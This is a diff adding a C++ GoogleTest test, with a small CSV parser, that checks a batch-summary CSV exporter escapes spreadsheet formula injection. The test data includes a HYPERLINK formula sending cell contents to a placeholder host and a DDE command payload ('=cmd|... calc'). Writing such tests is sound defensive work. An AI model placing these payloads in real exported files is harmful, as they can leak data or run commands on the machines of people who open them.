@@ -1,6 +1,7 @@
 #include <gtest/gtest.h>
 
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "core/batch/batch_summary_file.h"
@@ -82,6 +83,74 @@ TEST(SummaryCSV, EscapesOnlyFileAndMessage) {
                   c.written + "\n")
         << c.field;
   }
+}
+
+// The fields of CSV text as a spreadsheet reads them: quoted fields with
+// doubled quotes, commas and line breaks inside quotes kept.
+std::vector<std::vector<std::string>> parsedCSV(const std::string& text) {
+  std::vector<std::vector<std::string>> rows(1);
+  std::string field;
+  bool quoted = false;
+  for (size_t i = 0; i < text.size(); ++i) {
+    const char c = text[i];
+    if (quoted) {
+      if (c != '"') {
+        field += c;
+      } else if (i + 1 < text.size() && text[i + 1] == '"') {
+        field += '"';
+        ++i;
+      } else {
+        quoted = false;
+      }
+    } else if (c == '"') {
+      quoted = true;
+    } else if (c == ',') {
+      rows.back().push_back(std::exchange(field, {}));
+    } else if (c == '\n') {
+      rows.back().push_back(std::exchange(field, {}));
+      rows.emplace_back();
+    } else {
+      field += c;
+    }
+  }
+  rows.pop_back();  // after the last line feed
+  return rows;
+}
+
+TEST(SummaryCSV, FieldsThatLookLikeFormulasReadBackAsText) {
+  const std::string hostile[] = {
+      "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\").stl",
+      "+1+2.stl",
+      "-2+3.obj",
+      "@SUM(A1:A9).ply",
+      "\t=1+1.stl",
+      "\r=1+1.stl",
+      "=cmd|' /C calc'!A0",
+  };
+  std::vector<BatchItemResult> results;
+  for (const std::string& name : hostile) {
+    results.push_back(result(name));
+    results.back().error = name;
+    results.back().stats = stats(-1.5, true);  // numbers keep their sign
+  }
+  results.push_back(result("plain-name.stl"));
+  results.back().error = "Cancelled.";
+  const auto rows = parsedCSV(BatchRunner::summaryCSV(results));
+  ASSERT_EQ(rows.size(), results.size() + 1);
+  for (size_t i = 0; i < std::size(hostile); ++i) {
+    SCOPED_TRACE(hostile[i]);
+    const std::vector<std::string>& row = rows[i + 1];
+    ASSERT_EQ(row.size(), 9u);
+    EXPECT_EQ(row[0], "'" + hostile[i]);
+    EXPECT_EQ(row[8], "'" + hostile[i]);
+    EXPECT_EQ(row[5], "-1.500");
+    for (const std::string& field : {row[0], row[8]})
+      EXPECT_EQ(std::string("=+-@\t\r").find(field.front()), std::string::npos);
+  }
+  EXPECT_EQ(rows.back(), (std::vector<std::string>{"plain-name.stl", "", "", "", "", "", "",
+                                                   "error", "Cancelled."}));
+  EXPECT_EQ(BatchRunner::csvField("=1"), "\"'=1\"");
+  EXPECT_EQ(BatchRunner::csvField("a=1"), "a=1");
 }
 
 TEST(SummaryCSV, InvalidUtf8ShowsReplacementCharacter) {
